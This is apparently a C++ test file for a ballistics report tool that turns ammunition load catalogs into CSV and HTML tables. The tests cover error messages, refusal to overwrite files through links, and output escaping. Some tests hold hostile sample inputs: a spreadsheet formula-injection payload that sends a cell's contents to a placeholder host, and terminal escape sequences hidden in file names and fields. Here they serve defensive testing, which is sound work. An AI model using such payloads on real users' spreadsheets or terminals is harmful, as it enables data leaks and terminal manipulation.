// The built program: exit statuses, messages and the files it leaves.

#include <gtest/gtest.h>
#include <sched.h>
#include <sys/resource.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include <filesystem>
#include <functional>
#include <set>
#include <sstream>
#include <stdexcept>

#include "common/testing/scratch_nodes.h"
#include "report/data_error.h"
#include "report/ggreport.h"
#include "report/report_fixtures.h"

namespace ggreport {
namespace {

using common::testing::TempDir;
using testing::run_ggreport;

// Collects bare entry names of the top level only, without descending into folders. A set makes
// the comparison independent of the order in which the directory is listed.
std::set<std::string> names_in(const TempDir& dir) {
  std::set<std::string> names;
  for (const auto& entry : std::filesystem::directory_iterator(dir.path())) {
    names.insert(entry.path().filename().string());
  }
  return names;
}

TEST(ReportProgram, WritesBothFilesOnTheShippedRifleCatalog) {
  TempDir dir;
  testing::write_working_files(dir);
  auto run = run_ggreport(
      dir, {"--class", "2", "--html", "rifle.html", "--csv", "rifle.csv", "RIFLE.DAT"});
  EXPECT_EQ(run.status, 0) << run.errors;
  EXPECT_EQ(run.output, "");
  EXPECT_EQ(run.errors, "");
  // 215 loads at six ranges, plus the header, come to 1291 rows. A load dropped or a range skipped
  // changes this count.
  const auto csv = testing::parse_csv(dir.read("rifle.csv"));
  // A header and six ranges for each of the 215 loads.
  EXPECT_EQ(csv.size(), 1u + 215u * 6u);
  const std::string html = dir.read("rifle.html");
  // rfind with a start of 0 can match at position 0 only, so this asks whether the text begins
  // with the doctype, without searching the whole page.
  EXPECT_EQ(html.rfind("<!DOCTYPE html>", 0), 0u);
  EXPECT_NE(html.find("</html>"), std::string::npos);
  // Six working files plus the two outputs. Comparing the whole set also catches a temporary file
  // left behind.
  std::set<std::string> expected{"BRITISH.DAT", "DEFAULT.DFT", "DEFAULT.LVL", "MUZZLE.DAT",
                                 "PISTOL.DAT",  "RIFLE.DAT",   "rifle.csv",   "rifle.html"};
  EXPECT_EQ(names_in(dir), expected);
}

// --game-weight: the report of the class whose band of game weights holds the weight; a
// weight no band holds is a usage error that lists the bands.
TEST(ReportProgram, GameWeightNamesTheClassWhoseBandHoldsIt) {
  TempDir dir;
  testing::write_working_files(dir);
  const std::pair<const char*, const char*> cases[] = {
      {"650lb", "2M"}, {"900lb", "3"}, {"800", "3"}, {"300kg", "2M"}, {"300 KG", "2M"}};
  for (const auto& [weight, cls] : cases) {
    auto weighed = run_ggreport(dir, {"--game-weight", weight, "--name", "308", "RIFLE.DAT"});
    auto classed = run_ggreport(dir, {"--class", cls, "--name", "308", "RIFLE.DAT"});
    ASSERT_EQ(weighed.status, 0) << weight << ": " << weighed.errors;
    EXPECT_EQ(weighed.output, classed.output) << weight;
    EXPECT_NE(weighed.output.find(std::string("class ") + cls), std::string::npos)
        << weighed.output;
  }
  for (const char* bad : {"25600", "30000lb", "12000kg", "0", "-650lb", "heavy", "650 st"}) {
    auto run = run_ggreport(dir, {"--game-weight", bad, "--csv", "out.csv", "RIFLE.DAT"});
    EXPECT_EQ(run.status, 2) << bad;
    EXPECT_NE(run.errors.find("ggreport: --game-weight: '" + std::string(bad) + "' is "),
              std::string::npos)
        << run.errors;
    EXPECT_NE(run.errors.find(" (lower <= W < upper): P 0-0.78 lb, 1A 0.78-1.56 lb, "),
              std::string::npos)
        << run.errors;
    EXPECT_NE(run.errors.find("2M 400-800 lb, 3 800-1600 lb"), std::string::npos) << run.errors;
    EXPECT_NE(run.errors.find("4H 12800-25600 lb;"), std::string::npos) << run.errors;
    EXPECT_FALSE(std::filesystem::exists(dir.path() / "out.csv"));
  }
}

// What the report's work throws ends in one line and a status, never an abort.
TEST(ReportProgram, EveryExceptionEndsInOneLineAndAStatus) {
  struct Case {
    const char* name;
    std::function<int()> work;
    int status;
    std::string err;
  };
  const Case cases[] = {
      {"done", [] { return 0; }, 0, ""},
      {"data", []() -> int { throw DataError("RIFLE.DAT: record 3 ends early"); }, 1,
       "ggreport: RIFLE.DAT: record 3 ends early\n"},
      {"library", []() -> int { throw std::invalid_argument("ranges must rise from 0"); }, 1,
       "ggreport: internal error: ranges must rise from 0; nothing is written\n"},
      {"other", []() -> int { throw 7; }, 1, "ggreport: internal error; nothing is written\n"},
  };
  for (const Case& c : cases) {
    std::ostringstream err;
    EXPECT_EQ(guarded(err, c.work), c.status) << c.name;
    EXPECT_EQ(err.str(), c.err) << c.name;
  }
}

TEST(ReportProgram, HelpVersionAndBadArguments) {
  TempDir dir;
  auto help = run_ggreport(dir, {"--help"});
  EXPECT_EQ(help.status, 0);
  EXPECT_EQ(help.output.rfind("Usage: ggreport", 0), 0u);
  EXPECT_EQ(help.errors, "");
  auto version = run_ggreport(dir, {"--version"});
  EXPECT_EQ(version.status, 0);
  EXPECT_EQ(version.output, "ggreport (stopcalc) 1.0.0\n");
  for (const std::vector<std::string>& args :
       std::vector<std::vector<std::string>>{{"--no-such-option"},
                                             {"--csv", "a.csv", "--rsp", "x", "RIFLE.DAT"},
                                             {"--max-loads", "0", "RIFLE.DAT"}}) {
    auto bad = run_ggreport(dir, args);
    EXPECT_EQ(bad.status, 2) << args[0];
    EXPECT_EQ(bad.output, "");
    EXPECT_EQ(bad.errors.find('\n'), bad.errors.size() - 1) << bad.errors;
    EXPECT_EQ(bad.errors.rfind("ggreport: ", 0), 0u) << bad.errors;
  }
  EXPECT_TRUE(names_in(dir).empty());
}

// Three ranges: 0, 100 and 200 yd. The leading count fixes how many velocities each record must
// carry, so kGood and kEnd both end in three of them after the weight.
const char kHeader[] = "3, 0, 100, 200\r\n";
const char kGood[] = ".308, 308 WIN, 2, 2, PSP, 150, 2820, 2533, 2263\r\n";
// Diameter 100 is what ends the catalog, not the name END. The other fields are there to fill a
// whole record.
const char kEnd[] = "100, END, -, -, -, 0, 0, 0, 0\r\n";

TEST(ReportProgram, MalformedCatalogsNameTheFileAndRecord) {
  struct Case {
    std::string catalog;
    std::string message;
  };
  // Copies as std::string, because two character arrays cannot be joined with +.
  const std::string h = kHeader, good = kGood, end = kEnd;
  // Items are counted across line ends, which decides the record a message names. With one
  // velocity left out, record 1 takes the .308 of the next line as its velocity at 200 yd, and
  // record 2 then starts at '308 WIN'. In the last case 1e39 is a valid number but lies above the
  // largest float, about 3.4e38, so it gets a message of its own.
  const Case cases[] = {
      {h + good,
       "BAD.DAT: the file ends after record 1 without the end record (a record with "
       "diameter 100)"},
      {h,
       "BAD.DAT: the file ends after its header without the end record (a record with "
       "diameter 100)"},
      {h + good + ".308, 308 WIN, 2, 2, PSP, 150, 2820",
       "BAD.DAT: record 2: the file ends inside "
       "the record"},
      {h + ".308, 308 WIN, 2, 2, PSP, abc, 2820, 2533, 2263\r\n" + end,
       "BAD.DAT: record 1: the weight 'abc' is not a number"},
      {h + good + ".308, 308 WIN, 2, 2, PSP, 150, 2820, 25x3, 2263\r\n" + end,
       "BAD.DAT: record 2: the velocity at 100 yd '25x3' is not a number"},
      // A velocity left out: the next record's name stands where its diameter should.
      {h + ".308, 308 WIN, 2, 2, PSP, 150, 2820, 2533\r\n" + good + end,
       "BAD.DAT: record 2: the diameter '308 WIN' is not a number"},
      {"3, 0, 1OO, 200\r\n" + good + end, "BAD.DAT: the header: the range 2 '1OO' is not a number"},
      {h + ".308, 308 WIN, 2, 2, PSP, 150 gr, 2820, 2533, 2263\r\n" + end,
       "BAD.DAT: record 1: the weight '150 gr' is not a number"},
      {"12, 0, 1, 2, 3, 4, 5, 6, 7, 8, 9, 10, 11\r\n",
       "BAD.DAT: the header: the number of ranges 12 is not a whole number from 1 to 11"},
      {"0\r\n" + end,
       "BAD.DAT: the header: the number of ranges 0 is not a whole number from 1 to 11"},
      {"2, 0\r\n", "BAD.DAT: the file ends inside its header"},
      {h + "0, ZERO, 2, 2, PSP, 150, 2820, 2533, 2263\r\n" + end,
       "BAD.DAT: record 1: the diameter 0 is not above 0"},
      {h + good + ".308, NONE, 2, 2, PSP, 0, 2820, 2533, 2263\r\n" + end,
       "BAD.DAT: record 2: the weight 0 is not above 0"},
      {h + ".308, 308 WIN, 2, 2, PSP, 150, 2820, 2533, -1\r\n" + end,
       "BAD.DAT: record 1: the velocity at 200 yd is below 0"},
      {h + ".308, 308 WIN, 2, 2, PSP, 150, 1e39, 2533, 2263\r\n" + end,
       "BAD.DAT: record 1: a value beyond single precision (error 6)"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.message);
    TempDir dir;
    testing::write_working_files(dir);
    dir.write("BAD.DAT", c.catalog);
    // An older report stays as it was.
    dir.write("old.csv", "old\r\n");
    // Both outputs are asked for, one existing and one new, so a single run shows that a failure
    // neither truncates the old file nor starts the new one.
    auto run = run_ggreport(dir, {"--csv", "old.csv", "--html", "new.html", "BAD.DAT"});
    EXPECT_EQ(run.status, 1);
    EXPECT_EQ(run.errors, "ggreport: " + c.message + "\n");
    EXPECT_EQ(run.output, "");
    EXPECT_EQ(dir.read("old.csv"), "old\r\n");
    EXPECT_FALSE(dir.exists("new.html"));
    // The six working files, BAD.DAT and old.csv make eight. A ninth name would be a partial or
    // temporary output.
    EXPECT_EQ(names_in(dir).size(), 8u) << "a file left behind";
  }
}

// Numbers may stand apart by blanks, as the calculator reads them.
TEST(ReportProgram, NumbersApartByBlanksAreItems) {
  TempDir dir;
  testing::write_working_files(dir);
  dir.write("BLANKS.DAT",
            "3 0 100 200\r\n.308, 308 WIN, 2, 2, PSP, 150 2820 2533 2263\r\n" + std::string(kEnd));
  dir.write("COMMAS.DAT", std::string(kHeader) + kGood + kEnd);
  ASSERT_EQ(run_ggreport(dir, {"--csv", "blanks.csv", "BLANKS.DAT"}).status, 0);
  ASSERT_EQ(run_ggreport(dir, {"--csv", "commas.csv", "COMMAS.DAT"}).status, 0);
  // Both catalogs hold the same load and differ only in their separators, so the tables must agree
  // byte for byte although the catalog names differ.
  EXPECT_EQ(dir.read("blanks.csv"), dir.read("commas.csv"));
  // The header and one load at three ranges. Without this count, two equally empty tables would
  // satisfy the comparison above.
  EXPECT_EQ(testing::parse_csv(dir.read("blanks.csv")).size(), 4u);
}

// A file that cannot be read or written is status 1; the output rule (an output that is
// one of the files read, through any name or link, or a suite file of any kind without
// --force) is status 2. Nothing is written either way.
TEST(ReportProgram, UnreadableAndUnwritableFiles) {
  // An empty prepare leaves the working files as they are. The status is 1 unless a case says
  // otherwise; the cases that break the output rule set 2.
  struct Case {
    std::vector<std::string> args;
    std::function<void(const TempDir&)> prepare;
    std::string message;
    int status = 1;
  };
  // --force does not lift the ban on overwriting a file being read, as the ./RIFLE.DAT case shows,
  // and that spelling also needs more than a comparison of path texts. PISTOL.DAT is emptied first
  // and still refused as a catalog, so its content cannot be what protects it. For loads.csv it is
  // the header line that marks it as a suite file.
  const Case cases[] = {
      {{"--csv", "a.csv", "NONE.DAT"}, {}, "NONE.DAT: no such file"},
      {{"--csv", "a.csv", "--lvl", "NONE.LVL", "RIFLE.DAT"}, {}, "NONE.LVL: no such file"},
      {{"--csv", "a.csv", "--dft", "NONE.DFT", "RIFLE.DAT"}, {}, "NONE.DFT: no such file"},
      {{"--csv", "a.csv", "RIFLE.DAT"},
       [](const TempDir& d) { d.write("DEFAULT.LVL", "TLR, TRN\r\n1, 2, 3\r\n"); },
       "DEFAULT.LVL: the file ends before its header and 16 rows of 28 limits"},
      {{"--csv", "a.csv", "RIFLE.DAT"},
       [](const TempDir& d) { d.write("DEFAULT.DFT", "1, .5, 1.574\r\n"); },
       "DEFAULT.DFT: the file ends before its 44 numbers"},
      {{"--csv", "a.csv", "--gell-mul", "0.8", "RIFLE.DAT"},
       [](const TempDir& d) { d.write("DEFAULT.DFT", "1, 0, 1.574\r\n"); },
       "DEFAULT.DFT: cannot be used: a division by zero (error 11)"},
      {{"--csv", "a.csv", "FOLDER"},
       [](const TempDir& d) { std::filesystem::create_directory(d.path() / "FOLDER"); },
       "FOLDER: cannot be read"},
      {{"--csv", "no/such/folder/a.csv", "RIFLE.DAT"},
       {},
       "no/such/folder/a.csv: cannot be written: No such file or directory"},
      {{"--csv", "OUT", "RIFLE.DAT"},
       [](const TempDir& d) { std::filesystem::create_directory(d.path() / "OUT"); },
       "OUT: cannot be written: Is a directory"},
      {{"--csv", "RIFLE.DAT", "RIFLE.DAT"},
       {},
       "RIFLE.DAT: is also read by this command (RIFLE.DAT); nothing is written",
       2},
      {{"--csv", "./RIFLE.DAT", "--force", "RIFLE.DAT"},
       {},
       "./RIFLE.DAT: is also read by this command (RIFLE.DAT); nothing is written",
       2},
      {{"--html", "DEFAULT.LVL", "RIFLE.DAT"},
       {},
       "DEFAULT.LVL: is also read by this command (DEFAULT.LVL); nothing is written",
       2},
      {{"--html", "page.html", "--csv", "hard.csv", "RIFLE.DAT"},
       [](const TempDir& d) {
         // A hard link has a path of its own with nothing to resolve, so only the identity of the
         // file can reveal that it is RIFLE.DAT. The page named first must not be written either,
         // although it breaks no rule itself.
         std::filesystem::create_hard_link(d.path() / "RIFLE.DAT", d.path() / "hard.csv");
       },
       "hard.csv: is also read by this command (RIFLE.DAT); nothing is written",
       2},
      {{"--csv", "link.csv", "--dft", "DEFAULT.DFT", "RIFLE.DAT"},
       [](const TempDir& d) {
         // The relative target is resolved from the link's own folder, so it points at the
         // DEFAULT.DFT that the command reads.
         std::filesystem::create_symlink("DEFAULT.DFT", d.path() / "link.csv");
       },
       "link.csv: is also read by this command (DEFAULT.DFT); nothing is written",
       2},
      {{"--csv", "PISTOL.DAT", "RIFLE.DAT"},
       [](const TempDir& d) { d.write("PISTOL.DAT", ""); },
       "PISTOL.DAT: is a catalog, not replaced by another kind of file; nothing is written "
       "(--force replaces it)",
       2},
      {{"--html", "OTHER.LVL", "RIFLE.DAT"},
       [](const TempDir& d) { d.write("OTHER.LVL", "TLR, TRN\r\n"); },
       "OTHER.LVL: is a *.LVL file, not replaced by another kind of file; nothing is "
       "written (--force replaces it)",
       2},
      {{"--csv", "loads.csv", "RIFLE.DAT"},
       [](const TempDir& d) { d.write("loads.csv", "diameter_in,name,weight_gr\r\n"); },
       "loads.csv: is a CSV of loads, not replaced by another kind of file; nothing is "
       "written (--force replaces it)",
       2},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.message);
    TempDir dir;
    testing::write_working_files(dir);
    // Calling an empty std::function throws, so cases without preparation are skipped here.
    if (c.prepare) c.prepare(dir);
    // Taken after the preparation, so that files and links made by the case count as already
    // present and only what the program adds or removes shows up.
    const std::set<std::string> before = names_in(dir);
    auto run = run_ggreport(dir, c.args);
    EXPECT_EQ(run.status, c.status);
    EXPECT_EQ(run.errors, "ggreport: " + c.message + "\n");
    EXPECT_EQ(names_in(dir), before);
  }
}

// With --force a suite file of another kind is replaced; a report's own files always are.
TEST(ReportProgram, ForceReplacesASuiteFile) {
  TempDir dir;
  testing::write_working_files(dir);
  dir.write("OLD.LVL", "TLR\r\n");
  dir.write("r.html", "<html>old</html>");
  auto forced = run_ggreport(dir, {"--csv", "OLD.LVL", "--html", "r.html", "--force", "RIFLE.DAT"});
  EXPECT_EQ(forced.status, 0) << forced.errors;
  // The old content began with TLR, so a different start proves that the file was replaced and not
  // appended to.
  EXPECT_NE(dir.read("OLD.LVL").substr(0, 3), "TLR");
  EXPECT_NE(dir.read("r.html"), "<html>old</html>");
}

// The CSV and the page are never one file, by whatever names; a file another reader of
// the suite knows (a chronograph export, a drag table) is kept unless --force.
TEST(ReportProgram, OutputsThatAreOneFileOrAnotherReadersFileAreRefused) {
  TempDir dir;
  testing::write_working_files(dir);
  dir.write("xero.csv", "\"6.5 CM\"\n#,SPEED (FPS),X\n1,2700,\n2,2710,\n-,,\n");
  dir.write("drag.csv", "mach,cd\n0,0.2\n1,0.4\n");
  std::filesystem::create_directory(dir.path() / "sub");
  struct Case {
    std::vector<std::string> args;
    std::string err;
  };
  const Case cases[] = {
      {{"--csv", "y.csv", "--html", "./y.csv", "RIFLE.DAT"},
       "ggreport: ./y.csv: is the same file as y.csv, another output of this command; nothing is "
       "written\n"},
      {{"--csv", "sub/../y.csv", "--html", "y.csv", "--force", "RIFLE.DAT"},
       "ggreport: y.csv: is the same file as sub/../y.csv, another output of this command; "
       "nothing is written\n"},
      {{"--csv", "xero.csv", "RIFLE.DAT"},
       "ggreport: xero.csv: is a chronograph export (Garmin Xero (ShotView CSV)), not replaced "
       "by another kind of file; nothing is written (--force replaces it)\n"},
      {{"--html", "drag.csv", "RIFLE.DAT"},
       "ggreport: drag.csv: is a mach,cd drag table, not replaced by another kind of file; "
       "nothing is written (--force replaces it)\n"},
  };
  const std::set<std::string> before = names_in(dir);
  for (const Case& c : cases) {
    auto run = run_ggreport(dir, c.args);
    EXPECT_EQ(run.status, 2) << run.errors;
    EXPECT_EQ(run.errors, c.err);
    EXPECT_EQ(names_in(dir), before);
  }
  auto forced = run_ggreport(dir, {"--csv", "xero.csv", "--force", "RIFLE.DAT"});
  EXPECT_EQ(forced.status, 0) << forced.errors;
  EXPECT_NE(dir.read("xero.csv").find("name"), std::string::npos);
}

// The text summary names the catalog and the CSV with their control bytes as \xNN.
TEST(ReportProgram, TheSummaryNamesFilesEscaped) {
  TempDir dir;
  testing::write_working_files(dir);
  dir.write("R\x1b[2J.DAT", dir.read("RIFLE.DAT"));
  auto run = run_ggreport(dir, {"--class", "2", "R\x1b[2J.DAT"});
  ASSERT_EQ(run.status, 0) << run.errors;
  EXPECT_EQ(run.output.find('\x1b'), std::string::npos) << run.output;
  EXPECT_NE(run.output.find("Game-guide report of R\\x1b[2J.DAT"), std::string::npos) << run.output;
}

// A write-protected output is refused to an ordinary user (root may write it), though
// the folder would let the new file be renamed over it.
TEST(ReportProgram, AWriteProtectedOutputStays) {
  TempDir dir;
  testing::write_working_files(dir);
  dir.write("r.csv", "old");
  ASSERT_EQ(chmod((dir.path() / "r.csv").c_str(), 0444), 0);
  const common::testing::ProgramCopy copy("ggreport");
  if (copy.path().empty()) GTEST_SKIP() << copy.why();
  const std::string program = copy.path().string();
  std::string why;
  const auto status = common::testing::as_ordinary_user(
      dir.path(),
      [&] {
        const pid_t child = fork();
        if (child == 0) {
          execl(program.c_str(), program.c_str(), "--csv", "r.csv", "RIFLE.DAT",
                static_cast<char*>(nullptr));
          _exit(101);
        }
        int outcome = 0;
        waitpid(child, &outcome, 0);
        return WIFEXITED(outcome) ? WEXITSTATUS(outcome) : 102;
      },
      why);
  if (!status) GTEST_SKIP() << why;
  EXPECT_EQ(*status, 2);
  EXPECT_EQ(dir.read("r.csv"), "old");
}

// A catalog of many loads under a bound of the address space (as prlimit --as sets it)
// on one, four and every processor: the workers are a fixed pool that keeps within the
// bound, or the report falls back to one thread; it finishes with the same files.
TEST(ReportProgram, FinishesWithinABoundedAddressSpaceOnAnyProcessors) {
#if defined(__SANITIZE_ADDRESS__)
  GTEST_SKIP() << "the address sanitizer's shadow memory does not fit an address-space bound";
#else
  TempDir dir;
  testing::write_working_files(dir);
  const std::string rifle = dir.read("RIFLE.DAT");
  const std::size_t header_end = rifle.find('\n') + 1;
  // The last "100," in the file is taken as the start of the end record. Searching from the back
  // passes over the same digits in earlier records.
  const std::size_t end_record = rifle.rfind("100,");
  const std::string records = rifle.substr(header_end, end_record - header_end);
  // The header goes in once, then the whole block of records is repeated until the text reaches
  // 2,000,000 bytes. No record is cut, and the end record is added only when the file is written,
  // since reading would stop at it.
  std::string big = rifle.substr(0, header_end);
  while (big.size() < 2'000'000) big += records;
  dir.write("BIG.DAT", big + rifle.substr(end_record));
  cpu_set_t allowed;
  // The processors this process may use can be fewer than the machine has and need not start at 0,
  // so the child's set is picked from this mask.
  ASSERT_EQ(sched_getaffinity(0, sizeof allowed, &allowed), 0);
  const std::string program = common::testing::program_path("ggreport").string();
  std::string first_csv, first_page;
  // By rating_threads, one processor gives no worker, four give 3, and more give at most 7. The
  // bound set below leaves room for 150,000,000 / 2 / 8,388,608, rounded down to 8 workers, so the
  // pool is not cut by it.
  for (int processors : {1, 4, CPU_COUNT(&allowed)}) {
    SCOPED_TRACE(std::to_string(processors) + " processors");
    // Affinity and address-space limits belong to a process and survive execl. Setting them in a
    // child passes them to the program without restricting the test itself.
    const pid_t child = fork();
    ASSERT_GE(child, 0);
    if (child == 0) {
      cpu_set_t some;
      CPU_ZERO(&some);
      // Takes the first allowed processors up to the number wanted. Where fewer are allowed, say
      // two when four are wanted, the loop runs out and the child gets those two.
      for (int cpu = 0, taken = 0; cpu < CPU_SETSIZE && taken < processors; ++cpu) {
        if (CPU_ISSET(cpu, &allowed)) {
          CPU_SET(cpu, &some);
          ++taken;
        }
      }
      // Soft and hard limit are the same, so the program cannot raise its own bound again.
      const struct rlimit bound = {150'000'000, 150'000'000};
      if (chdir(dir.path().c_str()) != 0 || sched_setaffinity(0, sizeof some, &some) != 0 ||
          setrlimit(RLIMIT_AS, &bound) != 0) {
        // 101 means the surroundings could not be set up and 102 below that the program could not
        // be started, which keeps both apart from its own failures.
        _exit(101);
      }
      execl(program.c_str(), program.c_str(), "--csv", "big.csv", "--html", "big.html", "BIG.DAT",
            static_cast<char*>(nullptr));
      _exit(102);
    }
    int status = 0;
    ASSERT_EQ(waitpid(child, &status, 0), child);
    // A program killed by a signal, for example after an abort for lack of memory, has no exit
    // status to read, so this must hold first.
    ASSERT_TRUE(WIFEXITED(status));
    EXPECT_EQ(WEXITSTATUS(status), 0);
    for (const std::string& name : dir.names()) {
      EXPECT_EQ(name.find(".tmp"), std::string::npos) << name;
    }
    const std::string csv = dir.read("big.csv"), page = dir.read("big.html");
    // Guards against an empty or cut table. It also ensures that first_csv is no longer empty
    // after the first round, which the test below relies on to set the baseline once.
    EXPECT_GT(csv.size(), big.size());
    // The run on one processor is the reference for the later ones.
    if (first_csv.empty()) {
      first_csv = csv;
      first_page = page;
    }
    // Compared inside EXPECT_TRUE so that a difference does not print two files of megabytes each.
    EXPECT_TRUE(csv == first_csv) << "other rows than on one processor";
    EXPECT_TRUE(page == first_page) << "another page than on one processor";
  }
#endif
}

// "-" is standard output, for either file; the other one is still written to its file.
TEST(ReportProgram, DashIsStandardOutput) {
  TempDir dir;
  testing::write_working_files(dir);
  // Reference run: the same table written to a file.
  ASSERT_EQ(run_ggreport(dir, {"--csv", "r.csv", "--html", "r.html", "RIFLE.DAT"}).status, 0);
  auto csv = run_ggreport(dir, {"--csv", "-", "--html", "p.html", "RIFLE.DAT"});
  EXPECT_EQ(csv.status, 0) << csv.errors;
  EXPECT_EQ(csv.output, dir.read("r.csv"));
  // For n loads there are 6n + 1 rows, and integer division drops the header: 1291 / 6 is 215.
  const std::size_t loads = testing::parse_csv(csv.output).size() / 6;
  // The page has to say where the full table went. The words before the number and the space after
  // it keep 215 from matching inside a longer number.
  EXPECT_NE(dir.read("p.html").find("The CSV table on standard output holds all " +
                                    std::to_string(loads) + " "),
            std::string::npos);
  // A second reference page, made without --csv. The page mentions the CSV output when there is
  // one, so r.html would not do for comparison.
  ASSERT_EQ(run_ggreport(dir, {"--html", "q.html", "RIFLE.DAT"}).status, 0);
  auto html = run_ggreport(dir, {"--html", "-", "RIFLE.DAT"});
  EXPECT_EQ(html.status, 0) << html.errors;
  EXPECT_EQ(html.output, dir.read("q.html"));
  // The dash must not be taken for a file name as well.
  EXPECT_FALSE(dir.exists("-"));
}

// A spreadsheet that opens the CSV must not evaluate a catalog text as a formula; the
// numbers stay numbers, negative ones too.
TEST(ReportProgram, CatalogTextsCannotBecomeFormulas) {
  TempDir dir;
  testing::write_working_files(dir);
  // Between them, the names and descriptions start with =, @, + and -, the characters a
  // spreadsheet may take as the start of a formula.
  dir.write("F.DAT",
            "1, 0\r\n"
            ".308, =HYPERLINK(\"http://x/?\"&A1), 2, 2, @SUM(1+1), 150, 2820\r\n"
            ".308, +1 LOAD, 2, 2, -TEST, 150, 2820\r\n"
            "100, END, -, -, -, 0, 0\r\n");
  auto run = run_ggreport(dir, {"--gmin", "-1", "--csv", "f.csv", "F.DAT"});
  ASSERT_EQ(run.status, 0) << run.errors;
  const std::string text = dir.read("f.csv");
  const auto rows = testing::parse_csv(text);
  // The header and two loads at the single range 0.
  ASSERT_EQ(rows.size(), 3u);
  // Each CsvRow pairs the header with one data row so that cells can be asked for by column name.
  // It is given pointers into rows, which must therefore stay unchanged while it is used.
  testing::CsvRow first{&rows[0], &rows[1]}, second{&rows[0], &rows[2]};
  // The expected value is the cell after CSV parsing: the leading apostrophe is part of the text,
  // while the quotes inside come back single.
  EXPECT_EQ(first.text("name"), "'=HYPERLINK(\"http://x/?\"&A1)");
  EXPECT_EQ(first.text("description"), "'@SUM(1+1)");
  EXPECT_EQ(second.text("name"), "'+1 LOAD");
  EXPECT_EQ(second.text("description"), "'-TEST");
  EXPECT_EQ(first.number("diameter"), 0.308f);
  EXPECT_EQ(first.number("velocity"), 2820.0f);
  // No cell but these texts starts with the quote mark.
  for (const auto& row : rows) {
    for (std::size_t i = 0; i < row.size(); ++i) {
      // Columns 1 and 2 hold the catalog texts, where the mark is expected.
      if (i == 1 || i == 2) continue;
      // substr of an empty cell is empty, so blanks pass. A failure names the column by its
      // header.
      EXPECT_NE(row[i].substr(0, 1), "'") << rows[0][i];
    }
  }
}

// Catalog bytes in a message are escaped, so that they cannot drive the terminal.
TEST(ReportProgram, MessagesEscapeControlBytes) {
  struct Case {
    std::string record;
    std::string message;
  };
  // Covered are ESC and BEL, the control character U+009B as UTF-8, the same byte alone, which is
  // not valid UTF-8, and DEL. The bytes c3 a9 form a printable letter and must come through
  // unchanged. Some literals are split before 31m because a hex escape would otherwise swallow the
  // digits 31.
  const Case cases[] = {
      {".308, A, 2, 2, PSP, 15\x1b]0;x\x07, 2820\r\n",
       "record 1: the weight '15\\x1b]0;x\\x07' is not a number"},
      {".308, A, 2, 2, PSP, 15\xc2\x9b"
       "31m, 2820\r\n",
       "record 1: the weight '15\\xc2\\x9b31m' is not a number"},
      {".308, A, 2, 2, PSP, 15\x9b"
       "31m, 2820\r\n",
       "record 1: the weight '15\\x9b31m' is not a number"},
      {".308, A, 2, 2, PSP, 15\x7f\xc3\xa9, 2820\r\n",
       "record 1: the weight '15\\x7f\xc3\xa9' is not a number"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.message);
    TempDir dir;
    testing::write_working_files(dir);
    // One range, so a record ends after its weight and one velocity. The control bytes sit in the
    // weight because an item that is not a number is quoted in the message.
    dir.write("BAD.DAT", "1, 0\r\n" + c.record + "100, END, -, -, -, 0, 0\r\n");
    auto run = run_ggreport(dir, {"--csv", "a.csv", "BAD.DAT"});
    EXPECT_EQ(run.status, 1);
    EXPECT_EQ(run.errors, "ggreport: BAD.DAT: " + c.message + "\n");
  }
  // The same rule for text from the command line. The folder is empty, and status 2 shows that the
  // option is refused before X.DAT is looked for.
  TempDir dir;
  auto bad = run_ggreport(dir, {"--csv", "a.csv", "--class", "\x1b[2J", "X.DAT"});
  EXPECT_EQ(bad.status, 2);
  // No raw ESC may remain anywhere in the message; the next check wants its escaped form, so
  // dropping the byte silently would fail too.
  EXPECT_EQ(bad.errors.find('\x1b'), std::string::npos) << bad.errors;
  EXPECT_NE(bad.errors.find("'\\x1b[2J'"), std::string::npos) << bad.errors;
}

}  // namespace
}  // namespace ggreport
